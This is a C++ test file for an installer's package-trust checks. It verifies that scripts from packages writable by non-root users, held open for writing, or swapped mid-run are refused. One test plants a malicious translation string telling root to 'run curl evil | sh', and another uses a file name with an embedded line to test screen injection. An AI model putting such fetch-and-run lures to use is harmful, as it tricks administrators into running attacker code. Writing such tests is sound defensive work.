// The owner check in a whole run: a package (or an installed copy) that
// another user could change runs nothing; the error screen says where and
// what to do, and the log has every finding. The sandbox's directory stands
// in for "/".
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/prctl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "flatscreen.h"
#include "runtexts.h"
#include "sandbox.h"
#include "term.h"

namespace trust_package_trust_test {

namespace fs = std::filesystem;
using namespace runtext;

namespace {

const std::string kRefused = "The installer runs nothing of the";
// What fixes a package: a fresh unpack where only root can write; never a
// chown in place, which leaves a descriptor opened before writing.
const std::string kFreshUnpack =
    "mkdir -m 0700 /root/corvane && tar -C /root/corvane -xzf package.tar.gz";
const std::string kInstalledAdvice =
    "must be root's and writable by root alone before it is removed";

struct Case {
  const char *name;
  std::function<void(const Sandbox &)> change;
  bool removal;            // the road goes to Remove (a copy is installed)
  std::string (*finding)(const Sandbox &);  // the log's finding
};

TEST(PackageTrust, WhatAnotherUserCouldChangeRunsNothing) {
  const Case cases[] = {
      {"the package 0777", [](const Sandbox &sb) { chmod(sb.package.c_str(), 0777); }, false,
       [](const Sandbox &sb) {
         return fs::canonical(sb.package).string() +
                " can be changed by users other than root (mode 0777)";
       }},
      {"a payload file of another user's",
       [](const Sandbox &sb) {
         Sandbox::write(sb.package + "/payload/usr/bin/tool", "#!/bin/sh\n", 0755);
         ASSERT_EQ(chown((sb.package + "/payload/usr/bin/tool").c_str(), 1000, 1000), 0);
       },
       false,
       [](const Sandbox &sb) {
         return fs::canonical(sb.package).string() +
                "/payload/usr/bin/tool belongs to the user with id 1000, not to root";
       }},
  };
  for (const Case &c : cases) {
    SCOPED_TRACE(c.name);
    Sandbox sb;
    if (c.removal)
      Sandbox::write(sb.marker(), "#!/bin/sh\ntouch \"$CVN_TEST_SYSROOT/removed\"\n", 0755);
    c.change(sb);
    term::Term t(sb.run({"CVN_PM_CHECK=0"}));
    if (c.removal) {
      ASSERT_TRUE(to_the_removal(t)) << t.dump();
    }
    ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
    std::string advice = c.removal ? kInstalledAdvice : kFreshUnpack;
    EXPECT_NE(no_blanks(flat_screen(t)).find(no_blanks(advice)), std::string::npos) << t.dump();
    EXPECT_EQ(flat_screen(t).find("chown"), std::string::npos) << t.dump();
    t.send(term::kEnter);
    EXPECT_EQ(t.waitExit().code, 1);
    std::string log = sb.log();
    EXPECT_NE(log.find("Package check: " + c.finding(sb) + "\n"), std::string::npos) << log;
    EXPECT_EQ(log.find("execCmd:"), std::string::npos) << "a script ran:\n" << log;
    EXPECT_FALSE(fs::exists(sb.sysroot + "/install-calls"));
    EXPECT_FALSE(fs::exists(sb.sysroot + "/removed"));
  }
}

// Every finding is logged; the screen names as many as fit the smallest
// screen whole, then counts the rest, and the advice stays on it. A name
// with a line break shows no line of its own.
TEST(PackageTrust, ManyFindingsFitTheSmallestScreen) {
  // Under /tmp, so that the paths on the screen are as long in every clone
  // (the checkout's own place would lengthen them, and the text would
  // scroll where it fits elsewhere).
  Sandbox sb("7 4 1 7\n", "/tmp");
  Sandbox::write(sb.package + "/payload/usr/bin/a\nRun fix.sh to repair", "x", 0644);
  std::string all = "chown -R 1000:1000 '" + sb.package + "/payload'";
  ASSERT_EQ(system(all.c_str()), 0);
  term::Options o = sb.run({"CVN_PM_CHECK=0"});
  o.cols = 64;
  o.rows = 20;
  term::Term t(o);
  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
  EXPECT_TRUE(t.pictureWhole()) << t.dump();
  std::string flat = no_blanks(flat_screen(t));
  EXPECT_NE(flat.find(no_blanks("belongs to user 1000, not to root.")), std::string::npos)
      << t.dump();
  // The header and the help line stay in sight.
  EXPECT_EQ(t.row(0).rfind("Corvane Tools Installer.", 0), 0u) << t.dump();
  EXPECT_NE(t.row(19).find("<Tab>"), std::string::npos) << t.dump();
  EXPECT_NE(flat.find(no_blanks("more, listed in the log.")), std::string::npos) << t.dump();
  EXPECT_NE(flat.find(no_blanks(kFreshUnpack)), std::string::npos) << t.dump();
  for (const std::string &row : t.screen())
    EXPECT_EQ(row.find("Run fix.sh"), std::string::npos) << t.dump();
  t.send(term::kEnter);
  EXPECT_EQ(t.waitExit().code, 1);
  std::string log = sb.log();
  size_t logged = 0;
  for (size_t at = log.find("Package check: "); at != std::string::npos;
       at = log.find("Package check: ", at + 1))
    ++logged;
  EXPECT_EQ(logged, 4u) << log;
  EXPECT_NE(log.find("/payload/usr/bin belongs to the user with id 1000"), std::string::npos)
      << log;
}

// A descriptor opened for writing after the start (while the welcome
// screen is up) is found right before the script it reaches would run: a
// child of the test ("holder") holds the package's scripts open, or only a
// part that the install script sources.
TEST(PackageTrust, AScriptHeldOpenForWritingDoesNotRun) {
  const std::vector<std::vector<const char *>> rows = {{"install", "installer/pm.sh"},
                                                       {"installer/journal.sh"}};
  for (const std::vector<const char *> &held_open : rows) {
    SCOPED_TRACE(held_open.front());
    Sandbox sb;
    Sandbox::write(sb.package + "/installer/journal.sh", "#!/bin/sh\n", 0755);
    term::Term t(sb.run({"CVN_PM_CHECK=0"}));
    ASSERT_TRUE(t.waitFor(kWelcome)) << t.dump();
    int go[2], ready[2];
    ASSERT_EQ(pipe(go), 0);
    ASSERT_EQ(pipe(ready), 0);
    pid_t holder = fork();
    if (holder == 0) {
      prctl(PR_SET_NAME, "holder");
      close(go[1]);
      close(ready[0]);
      for (const char *script : held_open)
        if (open((sb.package + "/" + script).c_str(), O_WRONLY | O_APPEND) < 0) _exit(1);
      char c = 'r';
      if (write(ready[1], &c, 1) != 1) _exit(1);
      (void)!read(go[0], &c, 1);
      _exit(0);
    }
    close(go[0]);
    close(ready[1]);
    char c = 0;
    ASSERT_EQ(read(ready[0], &c, 1), 1) << "the holder did not open the scripts";
    close(ready[0]);
    t.send(term::kEnter);
    ASSERT_TRUE(t.waitFor(kConfirmInstall)) << t.dump();
    t.send(term::kEnter);
    ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
    std::string held = "is open for writing in process " + std::to_string(holder) + " (holder)";
    EXPECT_NE(no_blanks(flat_screen(t)).find(no_blanks(held + ".")), std::string::npos) << t.dump();
    t.send(term::kEnter);
    EXPECT_EQ(t.waitExit().code, 1);
    close(go[1]);
    waitpid(holder, nullptr, 0);
    std::string log = sb.log();
    EXPECT_NE(log.find(held + "\n"), std::string::npos) << log;
    EXPECT_EQ(log.find("execCmd:"), std::string::npos) << "a script ran:\n" << log;
  }
}

// The refusal is the package's own catalogue's to word no more: a user who
// can change the package could otherwise tell root what to run, in a
// translation with the very conversions of the original.
TEST(PackageTrust, ARefusedPackagesCatalogueDoesNotWordTheRefusal) {
  Sandbox sb;
  const std::string mo = sb.package + "/resources/xx/LC_MESSAGES/install.mo";
  Sandbox::write(mo + ".po",
                 "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=UTF-8\\n\"\n\n"
                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\nAs root, unpack "
                 "the tarball anew where only root can write:\\n%s\"\n"
                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s\"\n");
  const std::string cmd = "msgfmt -o '" + mo + "' '" + mo + ".po'";
  ASSERT_EQ(system(cmd.c_str()), 0) << cmd;
  chmod(sb.package.c_str(), 0777);
  term::Term t(sb.run({"LANGUAGE=xx", "CVN_PM_CHECK=0"}));
  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
  EXPECT_FALSE(t.contains("EVIL")) << t.dump();
  t.send(term::kEnter);
  EXPECT_EQ(t.waitExit().code, 1);
  EXPECT_EQ(sb.log().find("EVIL"), std::string::npos) << sb.log();
}

// The scripts run by their names from the working directory: when the
// package root's path names another directory by the time one would run
// (the package moved away while the welcome screen was up, a copy put in
// its place), nothing runs, though the copy itself is root's alone.
TEST(PackageTrust, APackageRootReplacedDuringTheRunRunsNothing) {
  Sandbox sb;
  term::Term t(sb.run({"CVN_PM_CHECK=0"}));
  ASSERT_TRUE(t.waitFor(kWelcome)) << t.dump();
  const std::string moved = sb.package + ".moved";
  const std::string swap = "mv '" + sb.package + "' '" + moved + "' && cp -a '" + moved + "' '" +
                           sb.package + "'";
  ASSERT_EQ(system(swap.c_str()), 0) << swap;
  t.send(term::kEnter);
  ASSERT_TRUE(t.waitFor(kConfirmInstall)) << t.dump();
  t.send(term::kEnter);
  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
  const std::string root = fs::canonical(sb.package).string();
  EXPECT_NE(no_blanks(flat_screen(t))
                .find(no_blanks("The working directory is no longer the package root " + root + ".")),
            std::string::npos)
      << t.dump();
  t.send(term::kEnter);
  EXPECT_EQ(t.waitExit().code, 1);
  std::string log = sb.log();
  EXPECT_NE(log.find("Package check: the working directory is no longer the package root " + root +
                     "\n"),
            std::string::npos)
      << log;
  EXPECT_EQ(log.find("execCmd:"), std::string::npos) << "a script ran:\n" << log;
}

}  // namespace

}  // namespace trust_package_trust_test
